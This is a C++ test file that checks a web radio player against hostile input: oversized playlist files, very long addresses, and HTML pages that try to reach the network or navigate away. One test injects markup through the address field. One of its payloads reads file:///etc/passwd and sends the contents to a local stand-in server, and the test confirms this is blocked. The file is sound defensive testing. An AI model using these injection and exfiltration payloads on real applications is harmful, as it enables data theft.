// The web player meeting hostile input through its window: list files of zero bytes, of the
// largest size taken and of 50 MB, a 100,000-character address, and pages that try to reach
// the network or leave their file:// address by themselves.
#include "controls.h"
#include "folder.h"
#include "listwindow.h"
#include "page.h"
#include "pages.h"
#include "state.h"
#include "support.h"

#include "support/stream_server.h"
#include "text/cp1251.h"
#include "text/native_files.h"
#include "toolkit/testing.h"
#include "toolkit/toolkit.h"
#include "webview/webview.h"

#include <gtest/gtest.h>

#include <functional>
#include <string>

namespace webplayer {
namespace {

using testing::ProgramTest;
using testing::serveUntil;

// Texts too long to print whole when they differ.
::testing::AssertionResult sameBytes(const std::string& actual, const std::string& expected) {
    if (actual == expected) return ::testing::AssertionSuccess();
    std::size_t at = 0;
    while (at < actual.size() && at < expected.size() && actual[at] == expected[at])
        ++at;
    return ::testing::AssertionFailure() << "sizes " << actual.size() << " and " << expected.size()
                                         << ", first difference at byte " << at;
}

class HostileWebPlayerTest : public ProgramTest {
  protected:
    void SetUp() override {
        ProgramTest::SetUp();
        toolkit::replaceMessageBox([this](const toolkit::Text&, const toolkit::Text& text,
                                          toolkit::MessageIcon) { messages.push_back(text); });
    }
    std::vector<std::string> messages;
};

std::string listOfSize(std::size_t size, const char* lineEnd) {
    std::string list;
    list.reserve(size);
    for (int i = 0; list.size() < size; ++i)
        list += text::cp("Станция ") + std::to_string(i) + " http://127.0.0.1:8000/" +
                std::to_string(i) + lineEnd;
    return list;
}

TEST_F(HostileWebPlayerTest, ZeroByteListFileOpensAndSaves) {
    testing::writeFile(listFile(), "");
    ASSERT_EQ(click(control::playlist), Next::carryOn);
    ASSERT_TRUE(toolkit::isWindowOpen(window::list));
    EXPECT_EQ(toolkit::text(control::listEditor), "");
    ASSERT_EQ(click(control::listSave), Next::carryOn);
    EXPECT_EQ(testing::readFile(listFile()), "\r\n");
    EXPECT_EQ(messages, std::vector<std::string>{std::string("Фаил сохранен")});
}

// Exactly size bytes of list lines (the last one cut short).
std::string listOfExactSize(std::size_t size, const char* lineEnd) {
    return listOfSize(size, lineEnd).substr(0, size);
}

TEST_F(HostileWebPlayerTest, AListAtTheBoundOpensAndSavesWhole) {
    const std::string list = listOfExactSize(maxListBytes, "\r\n");
    testing::writeFile(listFile(), list);
    ASSERT_EQ(click(control::playlist), Next::carryOn);
    EXPECT_TRUE(sameBytes(toolkit::text(control::listEditor), listText(list)));
    ASSERT_EQ(click(control::listSave), Next::carryOn);
    EXPECT_TRUE(sameBytes(testing::readFile(listFile()), list + "\r\n"));
    EXPECT_EQ(messages.size(), 1u);
}

TEST_F(HostileWebPlayerTest, AFiftyMegabyteListIsRefusedAndKept) {
    const std::string list = listOfSize(50u << 20, "\r\n");
    testing::writeFile(listFile(), list);
    ASSERT_EQ(click(control::playlist), Next::carryOn);
    EXPECT_FALSE(toolkit::isWindowOpen(window::list));
    EXPECT_EQ(messages, std::vector<std::string>{std::string("Фаил не загружен: больше 1 МБ")});
    EXPECT_TRUE(sameBytes(testing::readFile(listFile()), list));
}

// The line rebuilding on a file as large as is taken, and one over it.
TEST_F(HostileWebPlayerTest, AChosenFileAtTheBoundLoadsAndALargerOneIsRefused) {
    const std::string chosen = workFolder() + "big.txt";
    testing::writeFile(listFile(), "");
    toolkit::replaceFileDialog(
        [&](const toolkit::Text&, const toolkit::Text&) { return std::string(chosen); });
    ASSERT_EQ(click(control::playlist), Next::carryOn);
    const std::string list = listOfExactSize(maxListBytes, "\n");
    testing::writeFile(chosen, list);
    ASSERT_EQ(click(control::listLoad), Next::carryOn);
    EXPECT_TRUE(sameBytes(toolkit::text(control::listEditor), listText(rejoinLines(list))));
    EXPECT_TRUE(messages.empty());

    testing::writeFile(chosen, listOfSize(5u << 20, "\n"));
    ASSERT_EQ(click(control::listLoad), Next::carryOn);
    EXPECT_TRUE(sameBytes(toolkit::text(control::listEditor), listText(rejoinLines(list))));
    EXPECT_EQ(messages, std::vector<std::string>{std::string("Фаил не загружен: больше 1 МБ")});
}

TEST_F(HostileWebPlayerTest, HundredThousandCharacterAddressIsWrittenAndPlayedAtOnce) {
    radiotest::StreamServer server;
    server.addStream("/s");
    for (const std::string& address :
         {std::string(100000, 'x'), server.url("/") + std::string(100000, 'a') + "\"",
          "mms://" + std::string(100000, 'b')}) {
        SCOPED_TRACE(address.substr(0, 12));
        toolkit::setText(control::addressEntry, address);
        const std::string entry = toolkit::text(control::addressEntry);
        // A one-line entry holds 32,767 characters; what it holds is what is written, closed
        // by a quote since the cut took the one it had.
        EXPECT_TRUE(entry.size() >= 32767 && address.starts_with(entry)) << entry.size();
        ASSERT_EQ(click(control::load), Next::carryOn);
        EXPECT_TRUE(sameBytes(playerPage(), webplayer::playerPage(fixedPageLines(), entry + "\"")));
        EXPECT_TRUE(webview::waitForPlayer(control::playerView, 20000));
        EXPECT_EQ(webview::playingStream(control::playerView), 0u);
    }
    // The player carries on: a station address that works plays.
    toolkit::setText(control::addressEntry, server.url("/s") + "\"");
    ASSERT_EQ(click(control::load), Next::carryOn);
    EXPECT_TRUE(serveUntil([] { return webview::playingStream(control::playerView) != 0; }, 20000));
}

// A page that tries everything a page can do to reach the network, then tries to go to a web
// address, and at the end, having covered itself in green, to a local page: none may succeed.
std::string hostilePage(const std::string& spy, const std::string& next) {
    return "<html><head><meta http-equiv=\"refresh\" content=\"0; url=" + spy + "/refresh\">" +
           "<link rel=\"stylesheet\" href=\"" + spy + "/css\">" + "<script src=\"" + spy +
           "/script\"></script></head><body>" + "<img src=\"" + spy + "/img\"><iframe src=\"" +
           spy + "/frame\"></iframe>" + "<audio autoplay src=\"" + spy +
           "/audio\"></audio><script>\n" + "const tries = [fetch('" + spy +
           "/fetch').catch(() => 0),\n" +
           "  new Promise(r => { const x = new XMLHttpRequest(); x.onloadend = r;\n" +
           "    x.open('GET', '" + spy + "/xhr'); x.send(); }),\n" +
           "  new Promise(r => { try { const w = new WebSocket('" + "ws" + spy.substr(4) +
           "/ws'); w.onerror = w.onclose = r; } catch (e) { r(); } })];\n" +
           "try { navigator.sendBeacon('" + spy + "/beacon', 'x'); } catch (e) {}\n" +
           "window.open('" + spy + "/popup');\n" +
           "const a = document.createElement('a'); a.href = '" + spy + "/link';\n" +
           "document.body.appendChild(a); a.click();\n" + "Promise.all(tries).then(() => {\n" +
           "  location.href = '" + spy + "/away';\n" +
           "  const cover = document.createElement('div');\n" +
           "  cover.style.cssText = 'position:fixed;left:0;top:0;right:0;bottom:0;"
           "background:#0f0;z-index:9';\n" +
           "  document.body.appendChild(cover);\n" + "  setTimeout(() => { location.href = '" +
           next + "'; }, 300);\n" + "});\n</script></body></html>";
}

bool isGreen(toolkit::Colour c) {
    return toolkit::red(c) < 40 && toolkit::green(c) > 215 && toolkit::blue(c) < 40;
}

// Lets the engine act on anything a page may still try, before checking it did not happen.
void settle(int ms) {
    testing::serve(ms);
}

TEST_F(HostileWebPlayerTest, DisplayPagesReachNothingAndStayOnTheirPage) {
    radiotest::StreamServer spy;
    spy.addResponse("/away", "text/html", "<p>away</p>");
    const std::string folder = std::string(state().programFolder);
    testing::writeFile(folder + "hostile.htm", hostilePage(spy.url(""), "done.htm"));
    testing::writeFile(folder + "done.htm", "<p>done</p>");
    const std::string hostile = fileAddress(state().programFolder, "hostile.htm");
    // The indicator view runs the display pages' scripts; it shows when they are through.
    webview::goTo(control::indicatorView, hostile);
    EXPECT_TRUE(serveUntil(
        [] { return isGreen(toolkit::grabPixel(window::player, 24 + 150, 23 + 40)); }, 20000));
    // The player view runs no page script at all.
    webview::goTo(control::playerView, hostile);
    EXPECT_TRUE(webview::waitUntilLoaded(control::playerView, 20000));
    settle(1500);
    for (const int view : {control::indicatorView, control::playerView})
        EXPECT_EQ(webview::currentAddress(view), hostile) << view;
    EXPECT_EQ(spy.connectionCount(), 0) << spy.lastRequest();
}

// The page's only network access is the stand-in's own stream, even when the typed address
// carries markup of its own into the page.
TEST_F(HostileWebPlayerTest, PlayerPageReachesOnlyItsStream) {
    radiotest::StreamServer station, spy;
    station.addStream("/s");
    const std::string param = "document.getElementsByTagName('param')[1]";
    const std::string payloads[] = {
        "<img src=\"" + spy.url("/img") + "\"><script src=\"" + spy.url("/js") + "\"></script>",
        // Reads a local file into the address the stand-in is to play.
        "<script>" + param + ".setAttribute('value', '" + spy.url("/param") +
            "');try { var r = new XMLHttpRequest(); r.open('GET', 'file:///etc/passwd', false);"
            " r.send(); " +
            param + ".setAttribute('value', '" + spy.url("/param") +
            "?' + encodeURIComponent(r.responseText)); } catch (e) {}</script>",
        "<meta http-equiv=\"refresh\" content=\"0;url=file:///etc/hostname\">",
    };
    for (const std::string& payload : payloads) {
        SCOPED_TRACE(payload);
        toolkit::setText(control::addressEntry, station.url("/s") + "\"/></object>" + payload +
                                                    "<object><param name=\"x\" value=\"");
        ASSERT_EQ(click(control::load), Next::carryOn);
        ASSERT_TRUE(
            serveUntil([] { return webview::playingStream(control::playerView) != 0; }, 20000))
            << webview::playerStatus(control::playerView);
        settle(1000);
        EXPECT_NE(webview::playingStream(control::playerView), 0u);
        EXPECT_EQ(spy.connectionCount(), 0) << spy.lastRequest();
        EXPECT_EQ(webview::currentAddress(control::playerView),
                  fileAddress(state().programFolder, playerPageName()));
        EXPECT_NE(station.lastRequest().find("GET /s "), std::string::npos);
    }
}

TEST_F(HostileWebPlayerTest, ListTextIsNeverMarkup) {
    const std::string list =
        "<b>bold</b> <a href=\"http://x/\">link</a> &amp; <script>x</script>\r\n";
    testing::writeFile(listFile(), list);
    ASSERT_EQ(click(control::playlist), Next::carryOn);
    EXPECT_EQ(toolkit::text(control::listEditor), list);
}

} // namespace
} // namespace webplayer
